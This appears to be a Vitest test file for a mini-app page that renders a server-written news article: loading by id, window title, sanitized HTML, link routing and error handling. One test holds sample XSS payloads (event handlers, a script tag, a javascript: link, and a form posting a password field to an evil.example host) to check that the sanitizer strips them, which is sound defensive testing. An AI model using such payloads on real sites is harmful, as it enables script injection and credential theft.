/*
 * Checks how a server-written article becomes a page: it is fetched by the id in the route, its
 * title becomes the window title, and its HTML is filtered before it is shown. The tests open the
 * page with a scripted reply and inspect the rendered body, including what has to survive the
 * filter and what has to be removed.
 */
import { beforeEach, describe, expect, it } from 'vitest'
import { startApp, type TestApp } from '../../harness'
import { openOver, route } from './helpers'

let app: TestApp
beforeEach(() => { app = startApp() })

/**
 * Builds the reply table that openOver takes, so the reply is in place when the page opens and
 * loads.
 */
const article = (content: string, title = '用户协议') => ({ 'News/detail': { code: 0, data: { item: { title, content } } } })
const body = () => app.top().querySelector<HTMLElement>('.rich-text')!

describe('news article', () => {
  it('loads by id, takes the article\'s title and shows its paragraphs, pictures and inline styles', async () => {
    await openOver(app, '/pages/news/detail?id=2', article('<p style="color: red">第一条</p><p>第二条<img src="/demo/a.jpg" style="width: 900px"></p>'))
    expect(app.http.last('News/detail')!.fields.id).toBe('2')
    expect(app.title()).toBe('用户协议')
    expect(body().querySelectorAll('p')).toHaveLength(2)
    expect(body().querySelector('p')!.getAttribute('style')).toContain('color: red')
    expect(body().querySelector('img')!.getAttribute('src')).toBe('/demo/a.jpg')
  })

  it('drops scripts, handlers, style sheets, form controls and script links', async () => {
    const hostile = '<p onclick="steal()">文</p><script>steal()</script><img src="x" onerror="steal()">' +
      '<style>.page{display:none}</style><form action="https://evil.example"><input name="pwd"></form><a href="javascript:steal()">链</a>'
    await openOver(app, '/pages/news/detail?id=1', article(hostile))
    const html = body().innerHTML
    for (const bad of ['onclick', '<script', 'onerror', '<style', '<form', '<input', 'javascript:']) expect(html).not.toContain(bad)
    // The paragraph's text must remain, otherwise an empty body would pass the loop above.
    expect(body().textContent).toContain('文')
  })

  it('a link in an article opens in the web view', async () => {
    await openOver(app, '/pages/news/detail?id=1', article('<p><a href="https://help.example.com/a?b=1">帮助</a></p>'))
    await app.tap('帮助')
    // The address is encoded because it has its own query string, which would otherwise mix with
    // that of the route.
    expect(route(app)).toBe('/pages/web_view/web_view?url=' + encodeURIComponent('https://help.example.com/a?b=1'))
  })

  it('a failed load keeps the window title and shows a blank article', async () => {
    await openOver(app, '/pages/news/detail?id=9', { 'News/detail': { code: 1, msg: '文章不存在' } })
    // This is the title the page has before an article replaces it.
    expect(app.title()).toBe('今日动态')
    expect(app.ui.lastToast).toBe('文章不存在')
    expect(body().textContent).toBe('')
  })
})
